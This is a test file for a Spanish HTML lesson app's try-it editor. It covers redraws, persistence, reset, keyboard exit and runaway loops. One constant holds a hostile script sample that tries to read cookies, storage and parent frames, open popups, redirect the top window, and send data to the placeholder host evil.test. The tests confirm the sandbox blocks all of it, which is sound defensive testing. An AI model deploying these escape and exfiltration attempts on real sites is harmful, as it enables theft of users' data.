/*
 * Opens lesson examples in the app's editor and checks that edits redraw the result, that they are
 * kept or forgotten as asked, and that their scripts stay inside the frame they run in. The tests
 * share one app and each goes on from the screen the last one left: the first two end on the
 * lesson, the third leaves the editor open, and the last two type into it directly. Listeners set
 * up at the start write any outside request, popup or dialog into `escapes`, which has to stay
 * empty to the end.
 */
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import { named, openSeededApp, seriousViolations } from './harness.mjs';

// Everything a learner's example might try against the app, each result kept
// in the frame for the test to read.
const HOSTILE = `<p id="hostil">Hostil</p>
<form action="https://evil.test/form" method="post"><input name="a" value="b"></form>
<script>
  const seen = [];
  const attempt = (name, run) => {
    try { seen.push(name + '=' + String(run())); } catch (error) { seen.push(name + '!' + error.name); }
  };
  attempt('parent', () => parent.document.title);
  attempt('top', () => top.document.title);
  attempt('storage', () => localStorage.length);
  attempt('indexedDB', () => indexedDB.open('taldora'));
  attempt('cookie', () => document.cookie);
  attempt('open', () => window.open('https://evil.test/popup'));
  attempt('fetch', () => { fetch('https://evil.test/fetch').catch(() => {}); return 'sent'; });
  attempt('beacon', () => navigator.sendBeacon('https://evil.test/beacon', 'x'));
  attempt('alert', () => alert('pwned'));
  attempt('form', () => { document.forms[0].submit(); return 'sent'; });
  attempt('navigate', () => { top.location = 'https://evil.test/top'; });
  document.body.dataset.seen = seen.join('|');
</script>`;

describe('trying a lesson example', { timeout: 120_000 }, () => {
  let app;
  // Filled by the listeners below and not emptied between tests, so each check covers everything
  // since the start.
  const escapes = [];
  before(async () => {
    app = await openSeededApp();
    const { context, page } = app;
    // Requests to the test host are noted and answered here, so none reaches the network. A 204
    // has no content, and a navigation answered with it leaves the page where it is.
    await context.route('https://evil.test/**', (route) => {
      escapes.push(`request ${route.request().url()}`);
      return route.fulfill({ status: 204 });
    });
    // The app's own page is already open at this point, so only pages opened later count as
    // popups.
    context.on('page', () => escapes.push('popup'));
    // With a listener registered, a dialog stays open and holds up the page until it is answered,
    // so it is dismissed as well as noted.
    page.on('dialog', (dialog) => {
      escapes.push(`dialog ${dialog.message()}`);
      return dialog.dismiss();
    });
  });
  after(() => app?.close());

  const editor = () => app.page.getByTestId('try-page').locator('.cm-content');
  // Two frames with the same title, one inside the other: the example itself is in the inner one.
  const result = () =>
    app.page.frameLocator('iframe[title="Resultado"]').frameLocator('iframe[title="Resultado"]');
  /** Replaces the editor's text as typing would. */
  const type = async (text) => {
    await editor().click();
    await app.page.keyboard.press('ControlOrMeta+A');
    await app.page.keyboard.insertText(text);
  };

  test('"Pruébalo" opens the example; edits redraw it; "Restablecer" and back', async () => {
    const { page, queries } = app;
    await page.getByRole('button', { name: named('Introducción a HTML5') }).click();
    await page.getByTestId('lesson-view').waitFor({ timeout: 15000 });
    const lesson = page.frameLocator('iframe[title="Lección"]');
    const controls = lesson.getByRole('button', { name: 'Pruébalo' });
    // `count()` does not wait, so the first control must be there before they are counted.
    await controls.first().waitFor();
    // The two marked examples have a control each; the unmarked one has none.
    assert.equal(await controls.count(), 2);
    const lessonTop = async () =>
      page.evaluate(
        () =>
          document.querySelector('iframe[title="Lección"]').contentDocument.scrollingElement
            .scrollTop,
      );
    // Uses the second control so that the lesson is scrolled by some amount, a position that can
    // be lost and therefore checked on return.
    await controls.nth(1).scrollIntoViewIfNeeded();
    const scrolled = await lessonTop();
    assert.ok(scrolled > 0);
    // A copy, since the counter changes in place; the whole of it is compared once the example is
    // closed.
    const before = { ...queries };

    await controls.nth(1).click();
    await page.getByTestId('try-page').waitFor();
    // Examples are numbered from zero in the address, so the second control leads to `/1`.
    assert.match(new URL(page.url()).pathname, /^\/try\/(module|submodule)\/[^/]+\/1$/);
    assert.equal(await page.title(), 'Pruébalo · Taldora');
    const original = await editor().innerText();
    assert.match(original, /^<!DOCTYPE html>\n<html lang="es">/);
    assert.ok(!original.includes('span'), 'the colouring is not part of the source');
    await result().locator('body').waitFor();
    assert.ok((await result().locator('body').innerText()).length > 0);
    assert.deepEqual(await seriousViolations(page), []);

    await type('<h2 id="nuevo">Cambiado</h2>');
    await result().locator('#nuevo').waitFor();
    assert.equal(await result().locator('#nuevo').textContent(), 'Cambiado');
    // Undo is the editor's own.
    await page.keyboard.press('ControlOrMeta+Z');
    // The replacement went in as one insertion, so a single undo must bring back the entire
    // source.
    assert.equal(await editor().innerText(), original);

    await type('<p>otra cosa</p>');
    await result().getByText('otra cosa').waitFor();
    await page.getByRole('button', { name: 'Restablecer' }).click();
    assert.equal(await editor().innerText(), original);
    // The attribute comes from the original source and the typed paragraph lacks it, so finding it
    // shows that the result, and not just the editor, was reset.
    await result().locator('html[lang="es"]').waitFor();

    await page.getByTestId('try-page').getByRole('button', { name: 'Back' }).click();
    await page.getByTestId('try-page').waitFor({ state: 'detached' });
    await page.getByTestId('lesson-view').waitFor();
    // Exact equality with the scroll noted before the example was opened, not merely a position
    // near it.
    assert.equal(await lessonTop(), scrolled, 'the lesson is where it was');
    assert.deepEqual(queries, before, 'trying an example sends no query');
    assert.deepEqual(escapes, []);
  });

  test('the edit is kept: back, a reload; "Restablecer" forgets it; a typed closing tag is not doubled', async () => {
    const { page } = app;
    const open = async () => {
      await page
        .frameLocator('iframe[title="Lección"]')
        .getByRole('button', { name: 'Pruébalo' })
        .nth(1)
        .click();
      await editor().waitFor();
    };
    const back = async () => {
      await page.getByTestId('try-page').getByRole('button', { name: 'Back' }).click();
      await page.getByTestId('lesson-view').waitFor();
    };
    await open();
    const original = await editor().innerText();
    await type('<ul>\n');
    // The editor closes "<li>"; the learner's own "</li>" takes that one's place.
    await page.keyboard.type('<li>Uno</li>');
    // One closing tag only: had the typed one been added to the editor's, the text would end in
    // `</li></li>`.
    const edited = '<ul>\n<li>Uno</li>';
    assert.equal(await editor().innerText(), edited);
    await result().getByText('Uno').waitFor();

    await back();
    await open();
    assert.equal(await editor().innerText(), edited);
    // Loads the example's own address directly, so the edit must come from what was stored, not
    // from the page's memory.
    await page.reload();
    await editor().waitFor({ timeout: 15000 });
    assert.equal(await editor().innerText(), edited);
    await result().getByText('Uno').waitFor();
    assert.equal(await result().locator('li').count(), 1);

    // The way out by keyboard is the editor's description, and it is true.
    const hint = await page.evaluate(() => {
      // Follows `aria-describedby` to the text assistive technology would read out, then acts on
      // it: Escape first, then Tab, after which the focus must be outside the editor.
      const content = document.querySelector('.cm-content');
      return document.getElementById(content.getAttribute('aria-describedby'))?.textContent;
    });
    assert.equal(hint, 'Pulsa Esc y luego Tab para salir del editor.');
    await editor().click();
    await page.keyboard.press('Escape');
    await page.getByText(hint).waitFor();
    await page.keyboard.press('Tab');
    assert.equal(
      await page.evaluate(() => document.activeElement.closest('.cm-editor') === null),
      true,
      'Tab after Esc leaves the editor',
    );

    await page.getByRole('button', { name: 'Restablecer' }).click();
    assert.equal(await editor().innerText(), original);
    // Nothing kept of it now: its address, opened again, is its lesson.
    await page.reload();
    await page.getByTestId('module-page').getByTestId('lesson-view').waitFor({ timeout: 15000 });
    assert.match(new URL(page.url()).pathname, /^\/(module|submodule)\/[^/]+$/);
    await open();
    assert.equal(await editor().innerText(), original);
    // Ends on the lesson, where the next test expects to find the "Pruébalo" controls.
    await back();
  });

  test('a hostile example reaches nothing of the app and sends nothing out', async () => {
    const { page } = app;
    await page
      .frameLocator('iframe[title="Lección"]')
      .getByRole('button', { name: 'Pruébalo' })
      .first()
      .click();
    await page.getByTestId('try-page').waitFor();
    // Notes the title and address and plants a stored value, all to be compared once the example
    // has run.
    const marker = await page.evaluate(() => {
      localStorage.setItem('marca', 'intacta');
      return { title: document.title, url: location.href };
    });
    await type(HOSTILE);
    // The script sets this attribute in its last statement, so its presence means that all the
    // attempts have been made.
    const body = result().locator('body[data-seen]');
    await body.waitFor();
    const seen = Object.fromEntries(
      (await body.getAttribute('data-seen')).split('|').map((entry) => {
        // Splits an entry into its name, a sign and the rest: `=` for a value returned, `!` for an
        // error thrown. `cookie!SecurityError` becomes `['!', 'SecurityError']` and `open=null`
        // becomes `['=', 'null']`.
        const [, name, sign, rest] = /^(\w+)([=!])(.*)$/.exec(entry);
        return [name, [sign, rest]];
      }),
    );
    // An opaque origin: the app's page, storage and session throw.
    for (const name of ['parent', 'top', 'storage', 'indexedDB', 'cookie']) {
      assert.deepEqual(seen[name], ['!', 'SecurityError'], name);
    }
    assert.deepEqual(seen.open, ['=', 'null'], 'no window opens');
    await page.waitForTimeout(500); // lets a blocked request, navigation or dialog surface
    // The remaining attempts are judged here and not by what they returned: `fetch`, for one,
    // records "sent" whatever becomes of the request.
    assert.deepEqual(escapes, []);
    assert.deepEqual(
      await page.evaluate(() => ({ title: document.title, url: location.href })),
      marker,
    );
    assert.equal(await page.evaluate(() => localStorage.getItem('marca')), 'intacta');
    assert.equal(await result().locator('#hostil').textContent(), 'Hostil');
  });

  test('a loop that never ends is stopped and told; the next keystroke draws afresh', async () => {
    const stopped = () => result().getByRole('alert');
    // `n` is not changed in the loop, so its condition stays true. The paragraph after the script
    // shows whether anything beyond the loop was drawn.
    await type('<p>antes</p><script>let n = 3;\nwhile (n > 0) {}</script><p id="despues">x</p>');
    await stopped().waitFor({ timeout: 5000 });
    assert.equal(
      await stopped().textContent(),
      'El ejemplo se ha detenido: un bucle no terminaba.',
    );
    assert.equal(await result().locator('#despues').count(), 0, 'nothing after the loop runs');

    // Here the loop starts from a click and not while the example loads, so the stop has to work
    // for inline handlers too.
    await type('<button onclick="for (let i = 0; i >= 0; i++) {}">Pulsa</button>');
    await result().getByRole('button', { name: 'Pulsa' }).click();
    await stopped().waitFor({ timeout: 5000 });

    await type('<p id="nuevo">Nuevo</p>');
    // Waits for the new drawing before counting alerts, since the count itself does not wait and
    // could still meet the old one.
    await result().locator('#nuevo').waitFor();
    assert.equal(await stopped().count(), 0);
    assert.deepEqual(escapes, []);
  });

  test('a script that never ends leaves the app working', async () => {
    const { page } = app;
    await type('<p id="antes">antes</p><script>while (true) {}</script>');
    await page.waitForTimeout(800); // the redraw, then the loop
    // The app's page must handle this click while the example loops; if the loop held the page's
    // own thread, the click would time out.
    await page.getByRole('button', { name: 'Restablecer' }).click();
    // A new frame, drawn even after the hostile one's refused form.
    await result().getByText('Hola, mundo.').waitFor({ timeout: 5000 });
    // The second loop is still in the frame when the reader leaves, so going back must work
    // without a reset first.
    await type('<script>for (;;) {}</script>');
    await page.waitForTimeout(800);
    await page
      .getByTestId('try-page')
      .getByRole('button', { name: 'Back' })
      .click({ timeout: 5000 });
    await page.getByTestId('lesson-view').waitFor({ timeout: 5000 });
    assert.deepEqual(escapes, []);
  });
});
